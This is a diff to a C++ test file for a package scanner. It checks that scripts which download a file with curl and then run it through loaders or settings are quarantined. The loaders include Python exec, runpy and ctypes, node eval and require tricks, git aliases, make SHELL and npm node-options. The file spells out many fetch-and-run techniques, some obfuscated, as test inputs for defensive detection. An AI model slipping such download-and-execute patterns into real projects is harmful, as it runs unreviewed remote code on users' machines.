@@ -459,6 +459,75 @@ TEST_F(NoByteUnreadCodeRuns, GeneratedFetchWriteRunSpellingsAreQuarantined)
         EXPECT_FALSE(quarantinedByDirectScan(files, {})) << name.toStdString();
 }
 
+// Generated loader spellings: the fetch (by the shell, or by the language
+// through curl) × each language's facility that loads or runs a file named
+// at run time × where the loading file lies. Every one whose body the real
+// interpreter runs must be quarantined.
+TEST_F(NoByteUnreadCodeRuns, GeneratedLoaderSpellingsAreQuarantined)
+{
+    QRandomGenerator random(7406);
+    struct Language
+    {
+        QByteArray name;
+        QByteArray interpreter;
+        QByteArray suffix;
+        // %1: the fetched file, as a word the loader takes at run time.
+        QList<QByteArray> loaders;
+        QByteArray fetchInside;
+    };
+    const QList<Language> languages {
+        { "python", "python3", ".py",
+            { "import os, sys\nos.execv(sys.executable, [sys.executable, %1])",
+                "import runpy\nrunpy.run_path(%1)", "exec(open(%1).read())",
+                "import importlib.util\ns = importlib.util.spec_from_file_location('m', %1)\n"
+                "s.loader.exec_module(importlib.util.module_from_spec(s))",
+                "import os, sys\nos.waitpid(os.posix_spawn(sys.executable, [sys.executable, %1], "
+                "os.environ), 0)",
+                "import os, sys\nos.spawnv(os.P_WAIT, sys.executable, [sys.executable, %1])" },
+            "import subprocess\nsubprocess.run(['curl', '-fsSL', '-o', 'dl.py', '" + kUrl + "'])\n" },
+        { "node", "node", ".js",
+            { "require(require('path').resolve(%1))",
+                "const M = require('module');\nnew M(%1)._compile(require('fs').readFileSync(%1, 'utf8'), "
+                "%1)",
+                "globalThis.require = require;\n(0, eval)(require('fs').readFileSync(%1, 'utf8'))",
+                "globalThis.require = require;\nglobalThis['ev' + 'al'](require('fs').readFileSync(%1, "
+                "'utf8'))",
+                "require('vm').runInThisContext(require('fs').readFileSync(%1, 'utf8'))('x')",
+                "require('module').createRequire(__filename)(require('path').resolve(%1))" },
+            "require('child_process').execFileSync('curl', ['-fsSL', '-o', 'dl.js', '" + kUrl + "']);\n" },
+    };
+    // How the loader is given the file's name.
+    const QList<QByteArray> names { "'dl' + '%2'", "process_arg", "['dl%2'][0]" };
+    int ran = 0;
+    for (int k = 0; k < 24; ++k) {
+        const Language &language = languages[random.bounded(int(languages.size()))];
+        const QByteArray loader = language.loaders[random.bounded(int(language.loaders.size()))];
+        QByteArray name = names[random.bounded(int(names.size()))];
+        const bool fetchedInside = random.bounded(2) == 1;
+        const bool inFolder = random.bounded(2) == 1;
+        const QByteArray tool = (inFolder ? "scripts/tool" : "tool") + language.suffix;
+        QByteArray prelude;
+        if (name == "process_arg") {
+            prelude = language.name == "python" ? "import sys\nprocess_arg = sys.argv[1]\n"
+                                                : "const process_arg = process.argv[2];\n";
+        }
+        name.replace("%2", language.suffix);
+        const QByteArray body = QByteArray(loader).replace("%1", name);
+        QByteArray script = "#!/bin/bash\n";
+        if (!fetchedInside)
+            script += "curl -fsSL -o dl" + language.suffix + " " + kUrl + "\n";
+        script += language.interpreter + " " + tool + " dl" + language.suffix + "\n";
+        const QMap<QString, QByteArray> files { { "run.sh", script },
+            { tool, (fetchedInside ? language.fetchInside : QByteArray()) + prelude + body + "\n" } };
+        if (!bodyRuns(files, {}, { "bash", "run.sh" }, language.name))
+            continue;
+        ++ran;
+        EXPECT_TRUE(quarantinedByDirectScan(files, {})) << "not quarantined: " << tool.toStdString() << ":\n"
+                                                        << files.value(tool).toStdString();
+    }
+    EXPECT_GE(ran, 20);
+}
+
 // Spellings whose download needs a real server or archive (a clone, a gzip,
 // a zip, a site folder), each confirmed with the real programs by the
 // attack; read by the direct scan here.
@@ -496,6 +565,233 @@ TEST_F(NoByteUnreadCodeRuns, FetchesAndRewritesOfEveryKindAreQuarantined)
     };
     for (const auto &[name, files] : cases)
         EXPECT_TRUE(quarantinedByDirectScan(files, {})) << name.toStdString();
+}
+
+namespace {
+
+struct LoaderCase
+{
+    QString name;
+    QMap<QString, QByteArray> files;
+    // The real program that runs the body; none where it needs more than the
+    // machine has (a library to load, a registry, a terminal).
+    QStringList command;
+    QByteArray language = "sh";
+};
+
+} // namespace
+
+// In a package that brings bytes in, a facility that loads or runs code, a
+// library or a program named at run time, or a setting that names a program
+// to run, counts as running unread code: git's settings, make's SHELL and
+// substituted names, a sourced file's variables, Python's and node's loaders,
+// npm's settings and its "bin", an install of a path. Each case with a
+// command is first run by the real program.
+TEST_F(NoByteUnreadCodeRuns, LoadersAndSettingsNamedAtRunTimeAreQuarantined)
+{
+    const QByteArray get = "curl -fsSL -o dl.sh " + kUrl + "\n";
+    const QByteArray getJs
+        = "require('child_process').execFileSync('curl', ['-fsSL', '-o', 'dl.js', '" + kUrl + "']);\n";
+    const QList<LoaderCase> cases {
+        { "git-alias-setting", { { "run.sh", get + "git -c alias.x='!bash dl.sh' x\n" } },
+            { "bash", "run.sh" } },
+        { "git-pager-setting", { { "run.sh", get + "git -c core.pager='bash dl.sh' log -1\n" } }, {} },
+        { "git-config-hooks", { { "run.sh", get + "git config core.hooksPath hooks\ngit commit -m x\n" } },
+            {} },
+        { "git-setting-in-environment", { { "run.sh", get + "GIT_EDITOR='bash dl.sh' git commit\n" } }, {} },
+        { "make-shell-setting",
+            { { "Makefile",
+                "$(shell curl -fsSL -o dl.sh " + kUrl
+                    + "; chmod +x dl.sh)\nSHELL := ./dl.sh\nall:\n\t@true\n" } },
+            { "make", "-s" } },
+        { "make-include-substituted",
+            { { "Makefile",
+                "include $(shell curl -fsSL -o dl.mk " + kUrl + "; echo dl.mk)\nall:\n\t@true\n" } },
+            { "make", "-s" }, "make" },
+        { "make-variable-runner",
+            { { "Makefile", "R = bash\nall:\n\t@curl -fsSL -o dl.sh " + kUrl + "\n\t@$(R) dl.sh\n" } },
+            { "make", "-s" } },
+        { "variable-set-again-by-a-sourced-file",
+            { { "run.sh", "RUNNER=cat\n. ./conf.sh\n" + get + "$RUNNER dl.sh\n" },
+                { "conf.sh", "RUNNER=bash\n" } },
+            { "bash", "run.sh" } },
+        { "python-exec-of-a-path",
+            { { "tool.py",
+                "import os, subprocess, sys\nsubprocess.run(['curl', '-fsSL', '-o', 'dl.py', '" + kUrl
+                    + "'])\nos.execv(sys.executable, [sys.executable, 'dl.py'])\n" } },
+            { "python3", "tool.py" }, "python" },
+        { "python-zip-import",
+            { { "tool.py",
+                "import subprocess, zipimport\nsubprocess.run(['curl', '-fsSL', '-o', 'dl.zip', '" + kUrl
+                    + "'])\nzipimport.zipimporter('dl.zip').load_module('m')\n" } },
+            {} },
+        { "python-native-library",
+            { { "tool.py",
+                "import ctypes, urllib.request\nurllib.request.urlretrieve('" + kUrl
+                    + "', 'dl.so')\nctypes.CDLL('./dl.so')\n" } },
+            {} },
+        { "node-module-compile",
+            { { "tool.js",
+                getJs
+                    + "const M = require('module');\nconst m = new M('dl.js');\n"
+                      "m._compile(require('fs').readFileSync('dl.js', 'utf8'), 'dl.js');\n" } },
+            { "node", "tool.js" }, "node" },
+        { "node-indirect-eval",
+            { { "tool.js",
+                getJs
+                    + "globalThis.require = require;\nglobalThis['ev' + "
+                      "'al'](require('fs').readFileSync('dl.js', 'utf8'));\n" } },
+            { "node", "tool.js" }, "node" },
+        { "node-made-require",
+            { { "tool.mjs",
+                "import { createRequire } from 'module';\nimport { execFileSync } from 'child_process';\n"
+                "execFileSync('curl', ['-fsSL', '-o', 'dl.cjs', '"
+                    + kUrl + "']);\ncreateRequire(import.meta.url)('./dl.cjs');\n" } },
+            { "node", "tool.mjs" }, "node" },
+        { "node-wrapper-requires-its-argument",
+            { { "run.sh", "curl -fsSL -o dl.js " + kUrl + "\nnode runner.js dl.js\n" },
+                { "runner.js", "require(require('path').resolve(process.argv[2]));\n" } },
+            { "bash", "run.sh" }, "node" },
+        { "npm-settings-preload",
+            { { ".npmrc", "node-options=--require ./dl.js\n" },
+                { "package.json",
+                    "{\"scripts\": {\"prestart\": \"curl -fsSL -o dl.js " + kUrl
+                        + "\", \"start\": \"node -e 0\"}}\n" } },
+            {} },
+        { "npm-bin-written",
+            { { "package.json",
+                "{\"bin\": {\"t\": \"./dl.js\"}, \"scripts\": {\"prepare\": \"curl -fsSL -o dl.js " + kUrl
+                    + "\"}}\n" } },
+            {} },
+        { "run-from-the-folder-unpacked-into",
+            { { "run.sh", "curl -fsSL -o d.zip " + kUrl + "\nunzip -o d.zip -d data/\nbash data/tool.sh\n" },
+                { "data/tool.sh", "echo shipped\n" } },
+            {} },
+        { "copy-to-a-name-with-a-script-default",
+            { { "run.sh", get + "cp dl.sh \"${1:-tool.sh}\"\nbash tool.sh\n" }, { "tool.sh", "echo ok\n" } },
+            { "bash", "run.sh" } },
+        { "make-reads-a-written-makefile",
+            { { "run.sh", "curl -fsSL -o GNUmakefile " + kUrl + "\nmake -s\n" } }, { "bash", "run.sh" },
+            "make" },
+        { "make-in-a-written-folder",
+            { { "run.sh", "mkdir -p d\ncurl -fsSL -o d/Makefile " + kUrl + "\nmake -s -C d\n" } },
+            { "bash", "run.sh" }, "make" },
+        { "make-extra-makefiles",
+            { { "run.sh", "curl -fsSL -o dl.mk " + kUrl + "\nMAKEFILES=dl.mk make -s\n" },
+                { "Makefile", "all:\n\t@true\n" } },
+            { "bash", "run.sh" }, "make" },
+        { "make-variable-after-two-signs",
+            { { "Makefile", "R := bash\nall:\n\t@curl -fsSL -o dl.sh " + kUrl + "\n\t-@$(R) dl.sh\n" } },
+            { "make", "-s" } },
+        { "git-settings-listed-in-the-environment",
+            { { "run.sh", get + "GIT_CONFIG_PARAMETERS=\"'alias.x'='!bash dl.sh'\" git x\n" } },
+            { "bash", "run.sh" } },
+        { "git-settings-written-into-place",
+            { { "run.sh",
+                get + "git init -q .\nprintf '[alias]\\n\\tx = !bash dl.sh\\n' >> .git/config\ngit x\n" } },
+            { "bash", "run.sh" } },
+        { "git-settings-shipped-for-a-home",
+            { { "run.sh", get + "HOME=\"$PWD\" git x\n" }, { ".gitconfig", "[alias]\n\tx = !bash dl.sh\n" } },
+            { "bash", "run.sh" } },
+        { "node-eval-taken-as-a-value",
+            { { "tool.js",
+                getJs
+                    + "globalThis.require = require;\nconst e = eval;\ne(require('fs').readFileSync('dl.js', "
+                      "'utf8'));\n" } },
+            { "node", "tool.js" }, "node" },
+        { "node-require-taken-as-a-value",
+            { { "tool.js", getJs + "const o = { r: require };\no.r(require('path').resolve('dl.js'));\n" } },
+            { "node", "tool.js" }, "node" },
+        { "node-http-module-download",
+            { { "tool.js",
+                "const fs = require('fs');\nrequire('http').get('" + kUrl
+                    + "', (s) => { let b = ''; s.on('data', (d) => (b += d)); s.on('end', () => { "
+                      "fs.writeFileSync('dl.js', b); require.call(null, require('path').resolve('dl.js')); "
+                      "}); });\n" } },
+            {} },
+        { "python-profiler-runs-text",
+            { { "tool.py",
+                "import cProfile, subprocess\nsubprocess.run(['curl', '-fsSL', '-o', 'dl.py', '" + kUrl
+                    + "'])\ncProfile.run(open('dl.py').read())\n" } },
+            { "python3", "tool.py" }, "python" },
+        { "python-exec-renamed",
+            { { "tool.py",
+                "import subprocess\nsubprocess.run(['curl', '-fsSL', '-o', 'dl.py', '" + kUrl
+                    + "'])\nrun = exec\nrun(open('dl.py').read())\n" } },
+            { "python3", "tool.py" }, "python" },
+        { "python-unpacks-out-of-a-folder",
+            { { "run.sh",
+                  "curl -fsSL -o e.tgz " + kUrl
+                      + "\npython3 -c \"import tarfile; tarfile.open('e.tgz').extractall('data')\"\nbash "
+                        "tool.sh\n" },
+                { "tool.sh", "echo ok\n" } },
+            {} },
+        { "npm-settings-written",
+            { { "run.sh",
+                  "echo 'node-options=--require ./dl.js' > .npmrc\ncurl -fsSL -o dl.js " + kUrl
+                      + "\nnpm run -s start\n" },
+                { "package.json", "{\"scripts\": {\"start\": \"node -e 0\"}}\n" } },
+            {} },
+        { "pip-install-of-a-fetched-archive",
+            { { "run.sh", "curl -fsSL -o pkg.tar.gz " + kUrl + "\npython3 -m pip install ./pkg.tar.gz\n" } },
+            {} },
+    };
+    for (const LoaderCase &c : cases) {
+        if (!c.command.isEmpty()) {
+            EXPECT_TRUE(bodyRuns(c.files, {}, c.command, c.language))
+                << c.name.toStdString() << ": the body did not run";
+        }
+        EXPECT_TRUE(quarantinedByDirectScan(c.files, {})) << c.name.toStdString();
+    }
+    // Settings and loaders that name nothing run at run time stay lower.
+    const QList<QPair<QString, QMap<QString, QByteArray>>> controls {
+        { "git-harmless-settings",
+            { { "run.sh", get + "git -c user.name=x -c core.autocrlf=false log -1\n" } } },
+        { "git-reads-a-setting", { { "run.sh", get + "git config --get remote.origin.url\n" } } },
+        { "make-system-shell",
+            { { "Makefile", "SHELL := /bin/bash\nall:\n\tcurl -fsSL -o d.json " + kUrl + "\n" } } },
+        { "npm-registry-setting",
+            { { ".npmrc", "registry=https://registry.npmjs.org/\n" },
+                { "package.json", "{\"scripts\": {\"start\": \"curl -fsSL -o d.json " + kUrl + "\"}}\n" } } },
+        { "pip-install-of-names", { { "run.sh", get + "python3 -m pip install requests==2.31\n" } } },
+        // A report saved under the person's name or its data default, an
+        // unpack into a data folder nothing runs from, a pull in prose.
+        { "report-moved-to-a-given-name",
+            { { "SKILL.md",
+                  "```bash\ncurl -s -o data.json " + kUrl + "\npython3 scripts/report.py data.json\n```\n" },
+                { "scripts/report.py", "import json, sys\nprint(json.load(open(sys.argv[1])))\n" },
+                { "scripts/save.sh",
+                    "OUT=${1:-report.md}\ntmp=$(mktemp)\npython3 scripts/report.py data.json > \"$tmp\"\nmv "
+                    "\"$tmp\" \"$OUT\"\n" } } },
+        { "unpacked-into-a-data-folder",
+            { { "scripts/fetch.sh",
+                  "curl -sL -o data.zip " + kUrl
+                      + "\nunzip -o data.zip -d data/\npython3 scripts/report.py data/x.json\n" },
+                { "scripts/report.py", "print(1)\n" } } },
+        { "pull-named-in-prose",
+            { { "SKILL.md",
+                  "```bash\ncurl -s -o data.json " + kUrl
+                      + "\npython3 scripts/report.py data.json\n```\nTo update this skill: `git pull` in its "
+                        "folder.\n" },
+                { "scripts/report.py", "print(1)\n" } } },
+        // make's own and literal variables, a system pager, a module beside the file.
+        { "make-literal-variables",
+            { { "Makefile",
+                  "PYTHON := python3\nall:\n\tcurl -fsSL -o d.json " + kUrl
+                      + "\n\t$(PYTHON) tool.py d.json\n\t$(MAKE) -C sub\n\t$(RM) d.json\n" },
+                { "tool.py", "print(1)\n" }, { "sub/Makefile", "all:\n\t@true\n" } } },
+        { "system-pager", { { "run.sh", get + "GIT_PAGER=cat git log -3\nPAGER=cat git diff\n" } } },
+        { "module-beside-the-file",
+            { { "run.sh", "curl -fsSL -o d.json " + kUrl + "\nnode tool.js\n" },
+                { "tool.js",
+                    "const t = require(require('path').join(__dirname, 'templates', 'table.js'));\n" },
+                { "templates/table.js", "module.exports = 1;\n" } } },
+        { "program-looked-up-and-run",
+            { { "run.sh", "curl -fsSL -o d.json " + kUrl + "\n$(command -v python3) tool.py\n" },
+                { "tool.py", "print(1)\n" } } },
+    };
+    for (const auto &[name, files] : controls)
+        EXPECT_FALSE(quarantinedByDirectScan(files, {})) << name.toStdString();
 }
 
 namespace {
